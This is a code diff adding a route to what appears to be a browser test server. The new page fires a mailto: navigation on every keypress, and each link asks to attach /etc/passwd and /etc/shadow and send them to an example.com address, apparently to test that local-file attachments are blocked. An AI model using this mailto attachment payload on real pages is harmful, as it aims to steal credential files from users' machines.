@@ -133,6 +133,15 @@ const browserRoutes = {
       `document.title = 'links'; window.marker = 'still this document';
        setTimeout(() => { window.open('https://example.invalid/unasked');
                           location.href = 'mailto:unasked@example.com'; }, 0);`),
+  // Asks for a mail on every keydown, auto-repeats too (counted in window.downs); each mail
+  // also asks to attach a local file.
+  '/mail-per-key': () => page('<p>press a key</p>',
+      `document.title = 'mail per key'; window.downs = 0;
+       addEventListener('keydown', () => {
+         window.downs += 1;
+         location.href = 'mailto:key-' + window.downs +
+             '@example.com?attach=/etc/passwd&subject=Key&ATTACHMENT=%2Fetc%2Fshadow';
+       });`),
 };
 
 const server = http.createServer((req, res) => {
